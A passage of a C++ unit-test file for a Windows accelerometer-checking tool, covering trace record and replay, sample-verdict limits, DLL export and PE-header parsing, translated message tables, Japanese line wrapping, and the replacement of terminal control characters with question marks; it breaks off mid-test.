void ExpectSameSamples(const Trace &recorded, const Trace &replayed)
{
    // With unequal counts the loop would index past the end of the shorter trace, so this stops
    // the comparison.
    ASSERT_EQ(recorded.Count, replayed.Count);
    DWORD offSchedule = 0;
    for (DWORD k = 0; k < replayed.Count; k++) {
        SCOPED_TRACE(k);
        // The replay's clock starts at its own first call, so that call's time is subtracted
        // before asking which recorded sample was due.
        DWORD due = TraceSampleAt(&recorded, replayed.Samples[k].Milliseconds - replayed.Samples[0].Milliseconds);
        // The times are unsigned, so the difference is cast to a signed type: recorded at 500 ms
        // and replayed at 520 ms gives -20 and not a huge number.
        LONG apart = static_cast<LONG>(recorded.Samples[k].Milliseconds - replayed.Samples[k].Milliseconds);
        // At 100 ms between samples, 33 ms is a third of an interval. Within it call k must get
        // sample k; beyond it a neighbouring sample may rightly have been due.
        if (apart > -33 && apart < 33)
            EXPECT_EQ(k, due) << "recorded at " << recorded.Samples[k].Milliseconds << " ms, replayed at "
                              << replayed.Samples[k].Milliseconds << " ms";
        else
            offSchedule++;
        // The comparison uses the sample that was due and not sample k, so calls off schedule are
        // still checked for content.
        const TraceSample &want = recorded.Samples[due], &got = replayed.Samples[k];
        EXPECT_EQ(want.Result, got.Result);
        // Going field by field lets a mismatch name the field that differs.
        LONG wantFields[RECORD_FIELD_COUNT], gotFields[RECORD_FIELD_COUNT];
        RecordFieldValues(&want.Record, wantFields);
        RecordFieldValues(&got.Record, gotFields);
        for (DWORD field = 0; field < RECORD_FIELD_COUNT; field++)
            EXPECT_EQ(wantFields[field], gotFields[field]) << RecordFieldName(field);
    }
    // Calls off schedule are reported but do not fail the test, since they depend on how busy the
    // machine is.
    if (offSchedule > 0)
        std::cout << offSchedule << " of " << replayed.Count << " calls ran off schedule on this machine\n";
}

TEST_F(SensorCheckTest, ATraceRecordedReplayedAndRecordedAgainIsTheSame)
{
    InstallSensorLibrary(SENSOR_STANDIN);
    ResetStandIn(STANDIN_MODE_SIMULATE);
    std::wstring first = TempPath(L"first.csv"), second = TempPath(L"second.csv");
    // --record refuses a file that exists, so leftovers of an earlier run must go first.
    DeleteFileW(first.c_str());
    DeleteFileW(second.c_str());
    // Two seconds at one call per 100 ms make the 20 samples looked for below.
    CheckRun recording = RunSensorCheck(L"--seconds 2 --record \"" + first + L"\"");
    ASSERT_EQ(static_cast<DWORD>(CHECK_WORKS), recording.ExitCode) << recording.Output;
    EXPECT_NE(std::string::npos, recording.Output.find("20 samples written to " + Narrow(first))) << recording.Output;

    // Another seed: a stand-in that simulated instead of replaying would differ.
    SetStandInSeed(977);
    ASSERT_TRUE(SetStandInReplay(first.c_str()));
    CheckRun replaying = RunSensorCheck(L"--seconds 2 --record \"" + second + L"\"");
    ASSERT_EQ(static_cast<DWORD>(CHECK_WORKS), replaying.ExitCode) << replaying.Output;
    wchar_t refusal[STANDIN_REFUSAL_LENGTH];
    StandInReplayRefusal(refusal, STANDIN_REFUSAL_LENGTH);
    EXPECT_STREQ(L"", refusal);

    Trace recorded, replayed;
    TraceProblem problem;
    ASSERT_TRUE(LoadTrace(first.c_str(), &recorded, &problem)) << Narrow(problem.Text);
    ASSERT_TRUE(LoadTrace(second.c_str(), &replayed, &problem)) << Narrow(problem.Text);
    ExpectSameSamples(recorded, replayed);
    FreeTrace(&recorded);
    FreeTrace(&replayed);
    DeleteFileW(first.c_str());
    DeleteFileW(second.c_str());
}

// Under the file-size limit of its own ctest entry, the kernel cuts short the
// trace write that crosses it, as on a disk that fills up. The stand-in is at
// the fixed path (the entry takes turns with those that install libraries,
// and each of them leaves it there), its readings frozen.
TEST(SensorCheckShortWrite, ATraceCutShortKeepsItsSamplesWithTheReasonAndTheLowestExitCode)
{
    if (!UnderFileSizeLimit())
        GTEST_SKIP() << "runs in the entry test_sensorcheck_short_write, which limits the size of a file";
    std::wstring standIn = BesideThisProgram(L"SensorStandIn.dll");
    std::string standInBytes = ReadWholeFile(standIn);
    ASSERT_FALSE(standInBytes.empty()) << Narrow(standIn);
    ASSERT_EQ(standInBytes, ReadWholeFile(SENSOR_LIBRARY_PATH)) << "the stand-in is not at the fixed path";
    // Frozen readings give the run a second problem with code 9, so the exit code shows which of
    // the two wins. The lower one, 1 for the trace, must.
    ResetStandIn(STANDIN_MODE_STEADY);
    std::wstring path = TempPath(L"short_write.csv");
    DeleteFileW(path.c_str());
    CheckRun run = RunSensorCheck(L"--seconds 4 --record \"" + path + L"\"");
    ResetStandIn(STANDIN_MODE_SIMULATE);

    EXPECT_EQ(static_cast<DWORD>(CHECK_TRACE_NOT_WRITTEN), run.ExitCode)
        << "the lowest code, not the frozen readings' 9: " << run.Output;
    EXPECT_NE(std::string::npos, run.Output.find("Not one field changed")) << run.Output;
    size_t at = run.Output.find("Writing the trace failed after ");
    ASSERT_NE(std::string::npos, at) << run.Output;
    DWORD samples = 0, error = 0;
    char reason[128] = "";
    // The width 127 leaves room for the terminating zero in reason[128]. An empty reason makes the
    // conversion fail, so a count of 3 also proves that a reason was given.
    ASSERT_EQ(3, sscanf(run.Output.c_str() + at,
                        "Writing the trace failed after %lu samples: \"%127[^\"]\" (error %lu)", &samples, reason,
                        &error))
        << run.Output;
    // The error number and its text must belong to the failed write. If the error were read too
    // late, after another call had reset it, both would speak of success.
    EXPECT_NE(0u, error) << reason;
    EXPECT_STRNE("Success.", reason);
    EXPECT_GT(samples, 0u);
    // Four seconds at ten samples a second would make 40.
    EXPECT_LT(samples, 40u) << "the limit stops the trace before the end of the run";

    Trace trace;
    TraceProblem problem;
    ASSERT_TRUE(LoadTrace(path.c_str(), &trace, &problem)) << Narrow(problem.Text);
    // The number of samples in the message must match what the file holds, so a line that was only
    // partly written has to be taken back.
    EXPECT_EQ(samples, trace.Count) << "every sample before the failure, and no more";
    EXPECT_STREQ(L"", problem.Text) << "no part of a line";
    FreeTrace(&trace);
    DeleteFileW(path.c_str());
}

// The verdicts on summaries built sample by sample, at their boundaries.
SampleSummary Summarise(const std::vector<SensorRecord> &records)
{
    SampleSummary summary;
    // The summary is uninitialised until this call, so it must come before the first sample.
    StartSummary(&summary);
    // Each record is added as a successful call without an overrun, which leaves the contents of
    // the records to decide the verdict.
    for (const SensorRecord &record : records)
        AddSample(&summary, 1, &record, FALSE);
    return summary;
}

std::vector<SensorRecord> RestingRun(WORD zeroX, WORD zeroY, WORD offsetY, signed char temperature)
{
    std::vector<SensorRecord> records;
    for (DWORD i = 0; i < ONE_SECOND_OF_CALLS; i++)
        records.push_back(Resting(i, zeroX, zeroY, offsetY, temperature));
    return records;
}

TEST(SampleVerdicts, JudgeEachLimitAtItsBoundary)
{
    struct Case {
        const char *Name;
        std::vector<SensorRecord> Records;
        DWORD Problems;
    };
    auto bit = [](CheckExit code) { return 1u << code; };
    const std::vector<Case> cases = {
        {"plausible", RestingRun(512, 512, 0, 40), 0},
        {"zero-g at the low limit", RestingRun(256, 256, 0, 40), 0},
        {"zero-g X below", RestingRun(255, 512, 0, 40), bit(CHECK_ZERO_G)},
        {"zero-g at the high limit", RestingRun(512, 767, 0, 40), 0},
        {"zero-g Y above", RestingRun(512, 768, 0, 40), bit(CHECK_ZERO_G)},
        {"temperature at the low limit", RestingRun(512, 512, 0, 5), 0},
        {"temperature below", RestingRun(512, 512, 0, 4), bit(CHECK_TEMPERATURE)},
        {"temperature at the high limit", RestingRun(512, 512, 0, 85), 0},
        {"temperature above", RestingRun(512, 512, 0, 86), bit(CHECK_TEMPERATURE)},
        // The offset alternates with +1: a mean of offset + 0.5.
        {"y inside the dead zone at rest", RestingRun(512, 512, 2, 40), 0},
        {"y at the dead zone at rest", RestingRun(512, 512, 3, 40), bit(CHECK_OFF_CENTRE)},
        {"frozen", std::vector<SensorRecord>(5, Resting(0, 512, 512, 0, 40)), bit(CHECK_FROZEN)},
        {"one sample is not frozen", std::vector<SensorRecord>(1, Resting(0, 512, 512, 0, 40)), 0},
        {"no sample", {}, bit(CHECK_NO_SAMPLES)},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.Name);
        SampleSummary summary = Summarise(c.Records);
        EXPECT_EQ(c.Problems, JudgeSamples(&summary, &UNSAID_TRAITS));
    }
}

// Frozen readings and a temperature of 0 by what the source can know, at the
// resolution's boundary of about one count.
TEST(SampleVerdicts, JudgeBySourceTraits)
{
    auto bit = [](CheckExit code) { return 1u << code; };
    const std::vector<SensorRecord> still(5, Resting(0, 512, 512, 0, 0));
    const struct {
        const char *Name;
        SourceTraits Traits;
        DWORD Problems;
    } cases[] = {
        {"unsaid", UNSAID_TRAITS, bit(CHECK_FROZEN) | bit(CHECK_TEMPERATURE)},
        {"no temperature", {TEMPERATURE_NONE, 0.0, AT_REST_UNSAID}, bit(CHECK_FROZEN)},
        {"may hold still", {TEMPERATURE_GIVEN, 1.0, AT_REST_MAY_HOLD_STILL}, bit(CHECK_TEMPERATURE)},
        {"noisy, steps of a count", {TEMPERATURE_NONE, 1.0, AT_REST_NOISY}, bit(CHECK_FROZEN)},
        {"noisy, steps just under the boundary", {TEMPERATURE_NONE, RESOLUTION_SHOWS_NOISE - 0.01, AT_REST_NOISY},
         0},
        {"noisy, steps at the boundary", {TEMPERATURE_NONE, RESOLUTION_SHOWS_NOISE, AT_REST_NOISY},
         bit(CHECK_FROZEN)},
        {"noisy, resolution unsaid", {TEMPERATURE_NONE, 0.0, AT_REST_NOISY}, bit(CHECK_FROZEN)},
        {"resolution alone, finer than a count", {TEMPERATURE_NONE, 0.156, AT_REST_UNSAID}, 0},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.Name);
        SampleSummary summary = Summarise(still);
        EXPECT_EQ(c.Problems, JudgeSamples(&summary, &c.Traits));
    }
    const SourceTraits hub = {TEMPERATURE_NONE, 0.16, AT_REST_MAY_HOLD_STILL};
    SampleSummary summary = Summarise(RestingRun(255, 512, 0, 0));
    EXPECT_EQ(bit(CHECK_ZERO_G), JudgeSamples(&summary, &hub)) << "zero-g is judged whatever the source";
}

TEST(SampleVerdicts, AMovingMachineIsNotJudgedAtRest)
{
    std::vector<SensorRecord> records = RestingRun(512, 512, 20, 40);
    for (DWORD i = 0; i < records.size(); i++)
        records[i].LatestAccelDataY = static_cast<WORD>(530 + 4 * i);
    SampleSummary summary = Summarise(records);
    EXPECT_FALSE(SummaryAtRest(&summary));
    EXPECT_EQ(0u, JudgeSamples(&summary, &UNSAID_TRAITS));
    EXPECT_NEAR(11.49, SummarySpread(&summary, &summary.Field[FIELD_ACCEL_Y]), 0.01);
    EXPECT_DOUBLE_EQ(36.0, SummaryMean(&summary, &summary.CalibratedY)) << "548 on average minus the zero-g 512";
}

TEST(SampleVerdicts, CountZeroResultsAndOverrunsApartFromTheFields)
{
    SampleSummary summary;
    StartSummary(&summary);
    SensorRecord garbage;
    FillMemory(&garbage, sizeof(garbage), 0xEE);
    AddSample(&summary, 0, &garbage, FALSE);
    SensorRecord first = Resting(0, 512, 512, 0, 40), second = Resting(1, 512, 512, 0, 40);
    AddSample(&summary, 1, &first, FALSE);
    AddSample(&summary, -5, &second, TRUE);
    EXPECT_EQ(3u, summary.Calls);
    EXPECT_EQ(1u, summary.ZeroResults);
    EXPECT_EQ(2u, summary.Samples);
    EXPECT_EQ(1u, summary.Overruns);
    EXPECT_EQ(512, summary.Field[FIELD_ZERO_G_X].Min) << "the zero result's record is not counted";
    EXPECT_EQ(512, summary.First.LatestZeroG_Y);
    DWORD problems = JudgeSamples(&summary, &UNSAID_TRAITS);
    EXPECT_EQ(1u << CHECK_WRITES_PAST_RECORD, problems);
    EXPECT_EQ(CHECK_WRITES_PAST_RECORD, ExitCodeOf(problems));
    EXPECT_EQ(CHECK_NO_SAMPLES, ExitCodeOf((1u << CHECK_OFF_CENTRE) | (1u << CHECK_NO_SAMPLES)));
    EXPECT_EQ(CHECK_WORKS, ExitCodeOf(0));
}

TEST(ExportNames, MatchDecoratedAndNearForms)
{
    // A leading underscore, an @ with digits, or both around the exact name make it decorated. An
    // @ without digits does not, so that name is only near. Near covers a difference in case or a
    // slip of a letter or two: "Acelerometer" with "Dta" lacks two letters and is near, while
    // "AccelData" lacks eight and is not. The empty, very short and overlong names must be handled
    // without being taken for a match.
    const struct {
        const char *Name;
        ExportMatch Match;
    } cases[] = {
        {"ShockproofGetAccelerometerData", EXPORT_EXACT},
        {"_ShockproofGetAccelerometerData@4", EXPORT_DECORATED},
        {"ShockproofGetAccelerometerData@4", EXPORT_DECORATED},
        {"_ShockproofGetAccelerometerData", EXPORT_DECORATED},
        {"_ShockproofGetAccelerometerData@8", EXPORT_DECORATED},
        {"shockproofgetaccelerometerdata", EXPORT_NEAR},
        {"ShockProofGetAccelerometerData", EXPORT_NEAR},
        {"ShockproofGetAccelerometerDat", EXPORT_NEAR},
        {"ShockproofGetAcelerometerDta", EXPORT_NEAR},
        {"_ShockproofGetAccelerometerData@", EXPORT_NEAR},
        {"ShockproofGetAccelData", EXPORT_OTHER},
        {"TambriloSensorDescribe", EXPORT_OTHER},
        {"", EXPORT_OTHER},
        {"_", EXPORT_OTHER},
        {"@4", EXPORT_OTHER},
        {"ShockproofGetAccelerometerDataShockproofGetAccelerometerDataShockproof", EXPORT_OTHER},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.Name);
        EXPECT_EQ(c.Match, MatchExportName(c.Name, SENSOR_EXPORT_NAME));
    }
}

TEST(LibraryFiles, ReadTheKindAndTheExportsFromTheFile)
{
    struct Case {
        const wchar_t *Name;
        ImageKind Kind;
        BOOL HasExport;
        const char *Decorated;
        const char *Near;
    };
    // The files are read from the folder of the test program and need not be at the fixed path.
    // SensorStandIn_NoExport.dll has neither a decorated nor a near name, so both texts must be
    // empty and not merely unset.
    std::vector<Case> cases = {
        {L"SensorStandIn.dll", IMAGE_DLL32, TRUE, "", ""},
        {L"SensorStandIn_NoExport.dll", IMAGE_DLL32, FALSE, "", ""},
        {L"SensorFixture_Decorated.dll", IMAGE_DLL32, FALSE, "_ShockproofGetAccelerometerData@4", ""},
        {L"SensorFixture_NearName.dll", IMAGE_DLL32, FALSE, "", "ShockProofGetAccelerometerData"},
        {L"TAMBRILO.exe", IMAGE_NOT_DLL, FALSE, "", ""},
#ifdef HAVE_SENSOR_FIXTURE64
        {L"SensorFixture_64bit.dll", IMAGE_64BIT, FALSE, "", ""},
#endif
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(Narrow(c.Name));
        LibraryFile file;
        ASSERT_TRUE(InspectLibraryFile(BesideThisProgram(c.Name).c_str(), &file));
        EXPECT_EQ(c.Kind, file.Kind);
        EXPECT_EQ(c.HasExport, file.HasExport);
        EXPECT_STREQ(c.Decorated, file.Decorated);
        EXPECT_STREQ(c.Near, file.Near);
    }
    LibraryFile described;
    ASSERT_TRUE(InspectLibraryFile(BesideThisProgram(L"SensorFixture_Described.dll").c_str(), &described));
    EXPECT_TRUE(described.HasDescribe);
    EXPECT_EQ(2u, described.ExportCount);
    // Despite its name, Others lists the exact export and the describing one too.
    EXPECT_STREQ("ShockproofGetAccelerometerData, TambriloSensorDescribe", described.Others);
}

TEST(LibraryFiles, ACutOrDamagedImageIsNoLibrary)
{
    // The stand-in's own bytes cut at every length up to its headers' end, and
    // with its PE signature's offset pointing past the end.
    HANDLE hFile = CreateFileW(BesideThisProgram(L"SensorStandIn.dll").c_str(), GENERIC_READ, FILE_SHARE_READ, NULL,
                               OPEN_EXISTING, 0, NULL);
    ASSERT_NE(INVALID_HANDLE_VALUE, hFile);
    // The buffer is exactly as long as the file, so the offset set to damaged.size() below is the
    // first one past its end.
    std::vector<BYTE> image(GetFileSize(hFile, NULL));
    DWORD got = 0;
    ReadFile(hFile, image.data(), static_cast<DWORD>(image.size()), &got, NULL);
    CloseHandle(hFile);
    ASSERT_EQ(image.size(), got);

    WORD machine;
    for (DWORD size = 0; size < 0x200; size++) {
        // A copy of exactly `size` bytes: the rest of the image does not follow it in memory, so
        // reading on past the cut would not find the bytes that were cut off.
        std::vector<BYTE> cut(image.begin(), image.begin() + size);
        ImageKind kind = JudgeImage(cut.data(), size, &machine);
        // While its headers are incomplete the image is no PE file; once they are whole it is a
        // 32-bit DLL. Any other kind would mean that a field had been judged that is not there.
        EXPECT_TRUE(kind == IMAGE_NOT_PE || kind == IMAGE_DLL32) << size;
        // The names are asked for even when the kind was already refused, since this function has
        // to hold its own bounds on a cut image. The callback ignores what it gets.
        ForEachExportedName(cut.data(), size, [](const char *, void *) {}, NULL);
    }
    std::vector<BYTE> damaged = image;
    IMAGE_DOS_HEADER *dos = reinterpret_cast<IMAGE_DOS_HEADER *>(damaged.data());
    dos->e_lfanew = static_cast<LONG>(damaged.size());
    EXPECT_EQ(IMAGE_NOT_PE, JudgeImage(damaged.data(), static_cast<DWORD>(damaged.size()), &machine));
    // The offset is signed. Taken as unsigned, -8 is 4294967288, and adding 8 or more in 32 bits
    // wraps round to a small number that would pass a simple comparison with the size.
    dos->e_lfanew = -8;
    EXPECT_EQ(IMAGE_NOT_PE, JudgeImage(damaged.data(), static_cast<DWORD>(damaged.size()), &machine));
}

// The conversions of a printf format in order ("ls", "*", "lu", ...): what a
// translation must take as the English text does.
std::vector<std::string> Conversions(LPCWSTR format)
{
    std::vector<std::string> found;
    for (LPCWSTR c = format; *c != L'\0'; c++) {
        if (*c != L'%')
            continue;
        c++;
        if (*c == L'%')
            continue;
        while (*c != L'\0' && wcschr(L"-+ #0", *c) != NULL)
            c++;
        for (int part = 0; part < 2; part++) {
            if (*c == L'*') {
                found.push_back("*");
                c++;
            }
            while (*c >= L'0' && *c <= L'9')
                c++;
            if (part == 0 && *c == L'.')
                c++;
            else
                break;
        }
        std::string conversion;
        while (*c != L'\0' && wcschr(L"hlLI64", *c) != NULL)
            conversion += static_cast<char>(*c++);
        conversion += static_cast<char>(*c);
        found.push_back(conversion);
        if (*c == L'\0')
            break;
    }
    return found;
}

TEST(SensorCheckLanguage, EveryTableHoldsEveryKeyOnceWithTheEnglishArguments)
{
    for (DWORD t = 0; t < MESSAGE_TABLE_COUNT; t++) {
        const MessageTable *table = MESSAGE_TABLES[t];
        SCOPED_TRACE(Narrow(table->Name));
        std::vector<int> seen(MESSAGE_COUNT, 0);
        for (DWORD i = 0; i < table->Count; i++) {
            ASSERT_LT(static_cast<int>(table->Messages[i].Key), static_cast<int>(MESSAGE_COUNT));
            seen[table->Messages[i].Key]++;
        }
        for (int key = 0; key < MESSAGE_COUNT; key++) {
            SCOPED_TRACE(key);
            EXPECT_EQ(1, seen[key]) << "each key once in each table";
            LPCWSTR text = FindMessage(table, static_cast<MessageKey>(key));
            LPCWSTR english = FindMessage(&ENGLISH_MESSAGES, static_cast<MessageKey>(key));
            if (text != NULL && english != NULL) {
                EXPECT_EQ(Conversions(english), Conversions(text)) << Narrow(text);
            }
        }
        for (DWORD other = 0; other < t; other++) {
            EXPECT_STRNE(Narrow(MESSAGE_TABLES[other]->Name).c_str(), Narrow(table->Name).c_str());
            EXPECT_NE(MESSAGE_TABLES[other]->PrimaryLanguage, table->PrimaryLanguage);
        }
    }
    EXPECT_EQ((std::vector<std::string>{"s", "lu", "*", "s", "f", "f", "lX", "p"}),
              Conversions(L"%s %lu %*s %.2f %+.1f 0x%08lX %p 100 %%"))
        << "the comparison itself";
}

TEST(SensorCheckLanguage, ChoosesATableByNameOrByTheUserLanguage)
{
    EXPECT_EQ(&JAPANESE_MESSAGES, MessageTableFor(MAKELANGID(LANG_JAPANESE, SUBLANG_JAPANESE_JAPAN)));
    EXPECT_EQ(&ENGLISH_MESSAGES, MessageTableFor(MAKELANGID(LANG_ENGLISH, SUBLANG_ENGLISH_UK)));
    EXPECT_EQ(&ENGLISH_MESSAGES, MessageTableFor(MAKELANGID(LANG_GERMAN, SUBLANG_GERMAN))) << "no German table";
    EXPECT_EQ(&JAPANESE_MESSAGES, MessageTableNamed(L"ja"));
    EXPECT_EQ(&ENGLISH_MESSAGES, MessageTableNamed(L"EN"));
    EXPECT_EQ(nullptr, MessageTableNamed(L"jp"));
    EXPECT_EQ(nullptr, MessageTableNamed(L""));
}

// A text cut into lines as the check wraps it: each LineEnd, then past the spaces.
std::vector<std::wstring> Wrapped(const std::wstring &text, int columns)
{
    std::vector<std::wstring> lines;
    int length = static_cast<int>(text.size()), at = 0;
    while (at < length) {
        int end = LineEnd(text.c_str(), length, at, columns);
        lines.push_back(text.substr(at, end - at));
        at = end;
        while (at < length && text[at] == L' ')
            at++;
    }
    return lines;
}

TEST(SensorCheckText, WrapsAtSpacesAndBetweenJapaneseCharactersByColumns)
{
    const struct {
        const wchar_t *Text;
        int Columns;
        std::vector<std::wstring> Lines;
    } cases[] = {
        {L"one two three", 7, {L"one two", L"three"}},
        {L"abcdefghij k", 4, {L"abcdefghij", L"k"}},
        {L"あいうえお", 4, {L"あい", L"うえ", L"お"}},
        {L"あいう。えお", 6, {L"あい", L"う。", L"えお"}},
        {L"ファイル Sensor.DLL を開く", 10, {L"ファイル", L"Sensor.DLL", L"を開く"}},
        {L"あ（い", 4, {L"あ", L"（い"}},
        {L"fits", 4, {L"fits"}},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(Narrow(c.Text));
        EXPECT_EQ(c.Lines, Wrapped(c.Text, c.Columns));
    }
    EXPECT_EQ(3, TextColumns(L"abc", 3));
    EXPECT_EQ(7, TextColumns(L"OK 問題", 5));
    WCHAR padded[32];
    PadToColumns(L"問題", 12, FALSE, padded, 32);
    EXPECT_STREQ(L"問題        ", padded);
    PadToColumns(L"最小", 9, TRUE, padded, 32);
    EXPECT_STREQ(L"     最小", padded);
}

// Japanese lines end where a phrase does: at a space, after 、。」, before 「,
// after the hiragana that end a phrase where kanji or katakana begin the next;
// never inside a katakana word or a compound's part that fits on a line.
TEST(SensorCheckText, BreaksJapaneseLinesBetweenPhrases)
{
    const struct {
        const wchar_t *Text;
        int Columns;
        std::vector<std::wstring> Lines;
    } cases[] = {
        {L"TAMBRILO はこのメッセージを表示するだけで、センサーの値を読み取りません。", 58,
         {L"TAMBRILO はこのメッセージを表示するだけで、センサーの値を", L"読み取りません。"}},
        {L"インストールしてください。", 14, {L"インストール", L"してください。"}},
        {L"ライブラリをエクスポートしています", 22, {L"ライブラリを", L"エクスポートしています"}},
        {L"ファイルを読み取ります", 16, {L"ファイルを", L"読み取ります"}},
        {L"ライブラリをビルドし直してください。", 20, {L"ライブラリを", L"ビルドし直", L"してください。"}},
        {L"ありませんでした。", 10, {L"ありません", L"でした。"}},
        {L"必ず C:\\Sensor.DLL に置きます (64 ビット版)", 36, {L"必ず C:\\Sensor.DLL に置きます", L"(64 ビット版)"}},
        {L"Windows は「モジュールが見つかりません」(エラー 126) を返します。", 40,
         {L"Windows は「モジュールが見つかりません」", L"(エラー 126) を返します。"}},
        {L"アクセラレーションセンサーデバイスドライバー", 20,
         {L"アクセラレーションセ", L"ンサーデバイスドライ", L"バー"}},
        {L"the result (exit code 6).", 20, {L"the result (exit", L"code 6)."}},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(Narrow(c.Text));
        EXPECT_EQ(c.Lines, Wrapped(c.Text, c.Columns));
    }
}

// Every line through the layout: the ones that fit as they are, a wider one
// under its own text, an option's under its second column, a command too long
// for the indent farther out so that it stays whole within the width.
TEST(SensorCheckText, LaysOutEachLineUnderItsText)
{
    const struct {
        const wchar_t *Text;
        int Columns;
        const wchar_t *Laid;
    } cases[] = {
        {L"short\n\nlines\n", 20, L"short\n\nlines\n"},
        {L"  --seconds N   sample for N seconds\n", 34, L"  --seconds N   sample for N\n                seconds\n"},
        {L"    indented text that goes on", 16, L"    indented\n    text that\n    goes on"},
        {L"結果: エクスポートがありません (終了コード 6)。", 30, L"結果: エクスポートがありません\n(終了コード 6)。"},
        {L"  x: /a/very/long/command/line", 26, L"  x:\n /a/very/long/command/line"},
        {L"x: /a/path/longer/than/the/line", 16, L"x:\n/a/path/longer/t\nhan/the/line"},
        {L"デバイス マネージャーを開きます", 24, L"デバイス マネージャーを\n開きます"},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(Narrow(c.Text));
        WCHAR laid[256];
        LayOutText(c.Text, c.Columns, laid, 256);
        EXPECT_STREQ(c.Laid, laid);
    }
    WCHAR cut[8];
    LayOutText(L"a text longer than the room", 10, cut, 8);
    EXPECT_STREQ(L"a text\n", cut) << "cut to the room, terminated";
}

TEST(SensorCheckText, QuotesTheSystemsTextWithoutItsLineEndAndInserts)
{
    const struct {
        const wchar_t *Text;
        const wchar_t *Quoted;
    } cases[] = {
        {L"指定されたモジュールが見つかりません。\r\n", L"指定されたモジュールが見つかりません"},
        {L"The specified module could not be found.\r\n", L"The specified module could not be found."},
        {L"%1 is not a valid Win32 application.\r\n", L"C:\\S.DLL is not a valid Win32 application."},
        {L"%1 は有効な Win32 アプリケーションではありません。", L"C:\\S.DLL は有効な Win32 アプリケーションではありません"},
        {L"%2 between %1 and %3", L"… between C:\\S.DLL and …"},
        {L"100%", L"100%"},
        {L"", L""},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(Narrow(c.Text));
        WCHAR text[128];
        lstrcpyW(text, c.Text);
        TidySystemText(text, 128, L"C:\\S.DLL");
        EXPECT_STREQ(c.Quoted, text);
    }
}

// The key line as the bridges write it, and lines that are not of its form,
// which give no key at all.
TEST(AdviceKeys, ReadTheKeyAndItsArgumentsOrNothing)
{
    const struct {
        const wchar_t *Line;
        const wchar_t *Key;     // NULL: refused
        std::vector<std::pair<std::wstring, std::wstring>> Arguments;
    } cases[] = {
        {L"windows-policy", L"windows-policy", {}},
        {L"linux-load-module; modules=hdaps,applesmc", L"linux-load-module", {{L"modules", L"hdaps,applesmc"}}},
        {L"linux-raise-rate; rate=1; to=12.5; file=/sys/bus/iio/devices/iio:device0/sampling_frequency",
         L"linux-raise-rate",
         {{L"rate", L"1"}, {L"to", L"12.5"}, {L"file", L"/sys/bus/iio/devices/iio:device0/sampling_frequency"}}},
        {L"k; file=a=b c", L"k", {{L"file", L"a=b c"}}},
        {L"", NULL, {}},
        {L"Windows-Policy", NULL, {}},
        {L"windows policy", NULL, {}},
        {L"key;", NULL, {}},
        {L"key; ", NULL, {}},
        {L"key;name=value", NULL, {}},
        {L"key; name", NULL, {}},
        {L"key; =value", NULL, {}},
        {L"key; name=", NULL, {}},
        {L"key; a=1; a=2", NULL, {}},
        {L"key; a=1; b=2; c=3; d=4; e=5", NULL, {}},
        {L"key; a=tab\there", NULL, {}},
        {L"a-key-name-longer-than-thirty-one", NULL, {}},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(Narrow(c.Line));
        AdviceKey advice;
        BOOL read = ParseAdviceKey(c.Line, lstrlenW(c.Line), &advice);
        EXPECT_EQ(c.Key != NULL, read != FALSE);
        EXPECT_STREQ(c.Key != NULL ? c.Key : L"", advice.Key);
        ASSERT_EQ(c.Arguments.size(), advice.ArgumentCount);
        for (const auto &argument : c.Arguments)
            EXPECT_STREQ(argument.second.c_str(), AdviceArgumentValue(&advice, argument.first.c_str()));
    }
    AdviceKey advice;
    EXPECT_TRUE(DescriptionAdviceKey(L"bridge\nadvice: do it\nadvice key: windows-policy\r\nreadings: 0\n", &advice));
    EXPECT_STREQ(L"windows-policy", advice.Key);
    EXPECT_FALSE(DescriptionAdviceKey(L"bridge\nadvice: do it\n", &advice));
    EXPECT_FALSE(DescriptionAdviceKey(L"advice key: bad key\n", &advice));
    EXPECT_EQ(nullptr, AdviceArgumentValue(&advice, L"file"));
}

TEST(SensorCheckText, PrintsADescriptionsControlCharactersAsQuestionMarks)
{
    const wchar_t line[] = L"rate:\x1b[1A\r10 Hz\x07 end";
    WCHAR printable[64];
    PrintableLine(line, ARRAYSIZE(line) - 1, printable, 64);
    EXPECT_STREQ(L"rate:?[1A?10 Hz? end", printable);
    PrintableLine(line, ARRAYSIZE(line) - 1, printable, 6);
    EXPECT_STREQ(L"rate:", printable) << "cut to the room";
}

// Whatever would act on a terminal instead of showing (C0 and C1 controls,
// marks that reorder or hide text) prints as "?"; Japanese and other text,
// ideographic space and full-width forms included, stays as it is.
TEST(SensorCheckText, PrintsWhatWouldActOnATerminalAsQuestionMarks)
{
    const struct {
        const char *Name;
        std::wstring Line;
        std::wstring Printable;
    } cases[] = {
        {"C1 controls: CSI, OSC, NEL and the range's ends",
         L"a\x009B" L"31mb\x009D" L"0;t\x0007" L"c\x0085" L"d\x0080\x009F", L"a?31mb?0;t?c?d??"},
        {"bidi embeddings, overrides and isolates",
         L"x\x202A\x202B\x202C\x202D\x202Ey\x2066\x2067\x2068\x2069z", L"x?????y????z"},
        {"marks: left-to-right, right-to-left, Arabic letter mark", L"\x200E" L"a\x200F" L"b\x061C", L"?a?b?"},
        {"zero-width space, joiners, word joiner, byte-order mark", L"s\x200B\x200C\x200Dj\x2060\xFEFF",
         L"s???j??"},
        {"line and paragraph separators", L"one\x2028two\x2029", L"one?two?"},
        {"Japanese, ideographic space, full-width and Latin-1 letters kept",
         L"センサー\x3000（ＯＫ）、読み取り値 é ü ¥", L"センサー\x3000（ＯＫ）、読み取り値 é ü ¥"},
        {"the characters beside each range kept", L"\x00A0\x200A\x2010\x2027\x202F\x2070\xFEFE\xFFFC",
         L"\x00A0\x200A\x2010\x2027\x202F\x2070\xFEFE\xFFFC"},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.Name);
        WCHAR printable[64];
        PrintableLine(c.Line.c_str(), static_cast<int>(c.Line.size()), printable, 64);
        EXPECT_EQ(c.Printable, std::wstring(printable));
    }
}

// What the check reads from a description: the bridge by its first line, the
// capability lines (a value it cannot read is unsaid), the advice.
TEST(SensorCheckText, ReadsTheBridgeAndWhatItsSourceCanKnow)
{
    const struct {
        const wchar_t *Description;
        LibraryKind Kind;
        SourceTemperature Temperature;
        double Resolution;
